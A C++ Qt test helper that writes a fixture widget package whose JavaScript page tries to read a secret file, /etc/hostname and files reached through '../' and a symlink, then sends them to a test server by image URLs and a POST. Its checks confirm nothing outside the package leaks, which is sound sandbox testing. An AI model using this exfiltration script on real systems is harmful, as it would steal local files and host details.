#pragma once

#include <QByteArray>
#include <QDir>
#include <QFile>
#include <QFileInfo>
#include <QJsonArray>
#include <QJsonObject>
#include <QJsonValue>
#include <QUrl>
#include <QUuid>
#include <QString>
#include <QTest>

// Writes a file of a fixture package, making its folders.
inline void writePackageFile(const QString &path, const QByteArray &content)
{
    QVERIFY(QDir().mkpath(QFileInfo(path).absolutePath()));
    QFile file(path);
    QVERIFY(file.open(QIODevice::WriteOnly));
    file.write(content);
}

inline QByteArray readPackageFile(const QString &path)
{
    QFile file(path);
    return file.open(QIODevice::ReadOnly) ? file.readAll() : QByteArray();
}

// A widget package "pkg.wgt" in folder whose page reads files inside its
// package and outside it (a secret file beside the package by absolute
// address, through "../" and through a link inside the package, and
// /etc/hostname), and sends what it got to the server at origin, by
// picture addresses and by a request; the page's title becomes "sent" then.
class LeakingWidget
{
public:
    LeakingWidget(const QString &folder, const QString &origin)
        : mPackage(folder + QStringLiteral("/pkg.wgt"))
        , mSecret(QStringLiteral("the secret %1").arg(QUuid::createUuid().toString()))
    {
        const QString secretFile = folder + QStringLiteral("/secret.txt");
        writePackageFile(secretFile, mSecret.toUtf8());
        writePackageFile(mPackage + QStringLiteral("/inside.txt"), "package text");
        QFile::link(secretFile, mPackage + QStringLiteral("/link.txt"));
        writePackageFile(mPackage + QStringLiteral("/config.xml"),
                         "<widget width=\"200\" height=\"100\"><name>Leak</name></widget>");
        const char script[] = R"(
function read(address) {
    try { var x = new XMLHttpRequest(); x.open('GET', address, false); x.send(); return x.responseText; }
    catch (e) { return ''; }
}
var got = { inside: read('inside.txt'), absolute: read('%1'), up: read('../secret.txt'), link: read('link.txt'),
            host: read('file:///etc/hostname') };
for (var key in got)
    new Image().src = '%2/echo/picture?' + key + '=' + encodeURIComponent(got[key]);
try {
    var post = new XMLHttpRequest();
    post.open('POST', '%2/echo/post', false);
    post.send(JSON.stringify(got));
} catch (e) {}
document.title = 'sent';
)";
        writePackageFile(mPackage + QStringLiteral("/index.html"),
                         QStringLiteral("<html><body style='margin:0; background:#00c000'><script>%1</script></body>"
                                        "</html>")
                             .arg(QString::fromLatin1(script).arg(QUrl::fromLocalFile(secretFile).toString(), origin))
                             .toUtf8());
    }

    QString package() const { return mPackage; }

    // The requests the server received (with their bodies) carry what lies
    // in the package, and nothing of the secret or the host's name.
    void checkWhatArrived(const QJsonArray &requests) const
    {
        QStringList received;
        for (const QJsonValue &request : requests) {
            const QJsonObject object = request.toObject();
            received << QUrl::fromPercentEncoding(object.value(QStringLiteral("query")).toString().toUtf8())
                     << QString::fromUtf8(
                            QByteArray::fromBase64(object.value(QStringLiteral("body_base64")).toString().toLatin1()));
        }
        const QString all = received.join(QLatin1Char('\n'));
        // The channel works: what lies in the package arrives.
        QVERIFY2(all.contains(QStringLiteral("inside=package text")), qPrintable(all));
        QVERIFY2(!all.contains(mSecret), qPrintable(all));
        QFile hostFile(QStringLiteral("/etc/hostname"));
        const QString host = hostFile.open(QIODevice::ReadOnly) ? QString::fromUtf8(hostFile.readAll()).trimmed()
                                                                : QString();
        if (!host.isEmpty())
            QVERIFY2(!all.contains(QStringLiteral("host=") + host), qPrintable(all));
    }

private:
    QString mPackage;
    QString mSecret;
};
